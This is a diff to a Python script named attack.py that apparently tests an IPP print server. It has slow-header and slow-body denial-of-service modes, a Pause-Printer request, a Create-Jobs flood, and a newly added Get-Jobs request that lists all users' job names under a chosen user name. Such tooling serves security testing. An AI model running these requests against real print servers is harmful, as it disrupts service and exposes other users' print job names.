@@ -7,6 +7,7 @@
                                          when the server ends it within LIMIT seconds, "held" otherwise
   attack.py slow-headers ADDRESS PORT LIMIT   request headers one byte a second; the same answer
   attack.py pause-request URI              a Pause-Printer request for URI on standard output
+  attack.py jobs-request URI USER          a Get-Jobs request (all jobs, their names) as USER, the same
   attack.py create-jobs ADDRESS PORT URI COUNT   COUNT Create-Jobs from ADDRESS; prints each status
                                          code (hex) and status-message, one a line
 """
@@ -94,6 +95,17 @@ def pause_request(args):
     sys.stdout.buffer.write(body + b"\x03")
 
 
+def jobs_request(args):
+    body = struct.pack(">BBHI", 2, 0, 0x000A, 1) + b"\x01"
+    body += ipp_string(0x47, b"attributes-charset", b"utf-8")
+    body += ipp_string(0x48, b"attributes-natural-language", b"en")
+    body += ipp_string(0x45, b"printer-uri", args[0].encode())
+    body += ipp_string(0x42, b"requesting-user-name", args[1].encode())
+    body += ipp_string(0x44, b"which-jobs", b"all")
+    body += ipp_string(0x44, b"requested-attributes", b"job-name")
+    sys.stdout.buffer.write(body + b"\x03")
+
+
 def create_jobs(args):
     address, port, uri, count = args[0], int(args[1]), args[2].encode(), int(args[3])
     for n in range(count):
@@ -126,4 +138,4 @@ def create_jobs(args):
 
 if __name__ == "__main__":
     {"hold": hold, "slow-body": slow_body, "slow-headers": slow_headers,
-     "pause-request": pause_request, "create-jobs": create_jobs}[sys.argv[1]](sys.argv[2:])
+     "pause-request": pause_request, "jobs-request": jobs_request, "create-jobs": create_jobs}[sys.argv[1]](sys.argv[2:])
